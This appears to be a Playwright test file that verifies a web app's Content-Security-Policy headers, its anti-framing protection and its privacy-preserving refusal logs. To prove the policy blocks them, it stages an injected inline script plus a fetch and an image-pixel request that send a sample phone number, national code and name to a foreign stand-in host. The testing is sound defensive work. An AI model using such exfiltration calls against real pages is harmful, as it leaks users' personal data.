import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';

import { POLICY_REPORTS_PATH } from '../devserver/server';
import { SECURITY_HEADERS_FILE, type SecurityHeaders } from '../devserver/staticFiles';
import { expect, test } from './fixtures';

/** Where nothing of the app's runs: a site that would frame the app or receive what it sends. */
const FOREIGN = 'http://127.0.0.1:8141';

// What a refused address or script may carry: a phone, a national code, a name.
const PERSONAL = ['09123456789', '0012345678', 'سارا'];

const directive = (policy: string, name: string) =>
  policy
    .split('; ')
    .find((part) => part.startsWith(`${name} `))
    ?.slice(name.length + 1);

const exportHeaders = (webExport: string): SecurityHeaders =>
  JSON.parse(readFileSync(join(__dirname, '..', webExport, SECURITY_HEADERS_FILE), 'utf8')) as SecurityHeaders;

const EXPORTS: [string, { connect: string[]; formAction: string }][] = [
  ['dist-e2e', { connect: ["'self'", 'http://127.0.0.1:8138', 'blob:'], formAction: "'none'" }],
  // The sign-in server's own origin, whether its endpoints are fixed or found by discovery.
  [
    'dist-e2e-oidc',
    {
      connect: ["'self'", 'http://127.0.0.1:8138', 'http://127.0.0.1:8140', 'blob:'],
      formAction: 'http://127.0.0.1:8140',
    },
  ],
  [
    'dist-e2e-sso',
    {
      connect: ["'self'", 'http://127.0.0.1:8138', 'http://127.0.0.1:8140', 'blob:'],
      formAction: 'http://127.0.0.1:8140',
    },
  ],
];

for (const [webExport, servers] of EXPORTS) {
  test.describe(`the ${webExport} export`, () => {
    test.use({ webExport });

    test('its pages, its worker and the sign-in return page carry the headers the build wrote', async ({
      devServer,
      request,
    }) => {
      const { all, byPath } = exportHeaders(webExport);
      const policy = all['Content-Security-Policy']!;
      // The servers this export was built for, and no others.
      expect(directive(policy, 'connect-src')?.split(' ')).toEqual(servers.connect);
      expect(directive(policy, 'form-action')).toBe(servers.formAction);
      expect(directive(policy, 'img-src')).toBe("'self' data: blob: http://127.0.0.1:8138");
      expect(directive(policy, 'frame-ancestors')).toBe("'none'");

      for (const path of ['/', '/index.html', '/requests/new', '/sw.js', '/signin-return']) {
        const headers = (await request.get(`${devServer.url}${path}`)).headers();
        // The development server asks for reports of what the policy refuses.
        const sent = {
          ...all,
          ...byPath[path],
          'Content-Security-Policy': `${policy}; report-uri ${POLICY_REPORTS_PATH}`,
        };
        for (const [name, value] of Object.entries(sent))
          expect(headers[name.toLowerCase()], `${name} of ${path}`).toBe(value);
      }
      expect((await request.get(`${devServer.url}/signin-return`)).headers()['cross-origin-opener-policy']).toBe(
        'unsafe-none',
      );
      expect((await request.get(`${devServer.url}/`)).headers()['cross-origin-opener-policy']).toBe(
        'same-origin-allow-popups',
      );
    });
  });
}

test.describe('refused by the policy', () => {
  test.use({ policyRefusalsExpected: true });

  test('an injected script, a call and a picture to a foreign server; the log and the reports name no one', async ({
    app,
    devServer,
    policyRefusals,
  }) => {
    const logged: string[] = [];
    app.on('console', (message) => logged.push(message.text()));

    const outcome = await app.evaluate(
      async ({ foreign, personal }) => {
        const script = document.createElement('script');
        script.textContent = `window.injected = ${JSON.stringify(personal.join(' '))}`;
        document.body.append(script);
        const call = await fetch(`${foreign}/collect/${personal[0]}?code=${personal[1]}`, { method: 'POST' }).then(
          () => 'sent',
          (error: unknown) => (error instanceof Error ? error.name : 'refused'),
        );
        const picture = await new Promise<string>((resolve) => {
          const image = new Image();
          image.onload = () => resolve('loaded');
          image.onerror = () => resolve('refused');
          image.src = `${foreign}/pixel.png?name=${encodeURIComponent(personal[2]!)}`;
        });
        return { ran: 'injected' in window, call, picture };
      },
      { foreign: FOREIGN, personal: PERSONAL },
    );
    expect(outcome).toEqual({ ran: false, call: 'TypeError', picture: 'refused' });

    // The app reports each refusal by the directive and the origin alone.
    await expect
      .poll(() => logged.filter((line) => line.startsWith('[policy]')).sort())
      .toEqual([
        `[policy] refused by connect-src blocked=${FOREIGN}`,
        `[policy] refused by img-src blocked=${FOREIGN}`,
        '[policy] refused by script-src-elem blocked=inline',
      ]);
    const appLines = logged.filter((line) => /^\[[a-z-]+\] /.test(line));
    for (const text of PERSONAL) expect(appLines.filter((line) => line.includes(text))).toEqual([]);
    expect(policyRefusals.length).toBeGreaterThanOrEqual(3);
    // And the browser reports them to the server, by the same two things.
    await expect
      .poll(async () => (await devServer.policyReports()).map((r) => `${r.directive} ${r.blocked}`).sort())
      .toEqual([`connect-src ${FOREIGN}`, `img-src ${FOREIGN}`, 'script-src-elem inline']);
  });

  test('another site that frames the app gets its page refused: none of its code is even fetched', async ({
    page,
    devServer,
  }) => {
    const site = createServer((_req, res) => {
      res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
      res.end(`<!doctype html><iframe title="app" src="${devServer.url}/"></iframe>`);
    });
    await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
    const framing = `http://127.0.0.1:${(site.address() as AddressInfo).port}/`;
    try {
      const fetched: string[] = [];
      page.on('request', (request) => fetched.push(request.url()));
      await page.goto(framing, { waitUntil: 'load' });
      expect(fetched).toContain(`${devServer.url}/`);
      expect(fetched.filter((url) => url.includes('/_expo/'))).toEqual([]);
      await expect(page.frameLocator('iframe').getByRole('button', { name: 'پروفایل', exact: true })).toHaveCount(0);
    } finally {
      await new Promise((resolve) => site.close(resolve));
    }
  });
});
